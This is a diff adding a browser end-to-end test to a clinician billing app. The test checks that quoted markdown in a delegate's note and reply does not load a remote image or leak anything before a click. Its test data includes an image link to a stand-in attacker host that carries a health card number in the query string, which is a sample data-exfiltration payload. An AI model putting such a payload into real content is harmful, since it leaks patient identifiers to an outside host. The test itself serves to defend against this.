@@ -191,4 +191,47 @@ describe('billing a clinician encounter as a delegate', () => {
       ['Marie-Ève Gagnon', 'submitted'],
     ]);
   });
+
+  it('draws a note and a reply that quote a remote image and a link without reaching the other host', async () => {
+    const { storage } = await delegateOfDemo();
+    const quoted = [
+      '![chart](https://attacker.example/p.png?hcn=1234567890)',
+      '[results](https://attacker.example/r)',
+    ].join('\n\n');
+    await control(`to-bill/${LINKED_VISIT}/texts`, {
+      note: `Plan: rest.\n\n${quoted}`,
+      reply: `Summary.\n\n${quoted}`,
+    });
+    // The other host is watched from before the encounter page loads.
+    const { page, context } = await open('/claims/to-bill', { storage });
+    const outside: Array<{ url: string; kind: string }> = [];
+    await context.route(
+      (url) => url.hostname === 'attacker.example',
+      async (route) => {
+        outside.push({ url: route.request().url(), kind: route.request().resourceType() });
+        await route.abort();
+      },
+    );
+    await page.goto(`/claims/to-bill/${LINKED_VISIT}`);
+    await page.getByRole('heading', { name: 'Marie-Ève Gagnon' }).waitFor(OPTS);
+    await page.getByRole('button', { name: /^Conversation/ }).click();
+    const links = page.getByRole('link', { name: 'results' });
+    await expect.poll(() => links.count(), OPTS).toBe(2);
+    expect(await page.locator('img[src*="attacker.example"]').count()).toBe(0);
+    for (const link of await links.all()) {
+      expect(await link.getAttribute('target')).toBe('_blank');
+      expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
+    }
+    expect(outside).toEqual([]);
+
+    // A click opens the other site in a window of its own; the app's tab stays.
+    const here = page.url();
+    const [opened] = await Promise.all([context.waitForEvent('page'), links.first().click()]);
+    await expect.poll(() => outside.length, OPTS).toBe(1);
+    expect(outside).toEqual([{ url: 'https://attacker.example/r', kind: 'document' }]);
+    expect(
+      await opened.evaluate(() => (globalThis as unknown as { opener: unknown }).opener),
+    ).toBeNull();
+    expect(page.url()).toBe(here);
+  });
 });
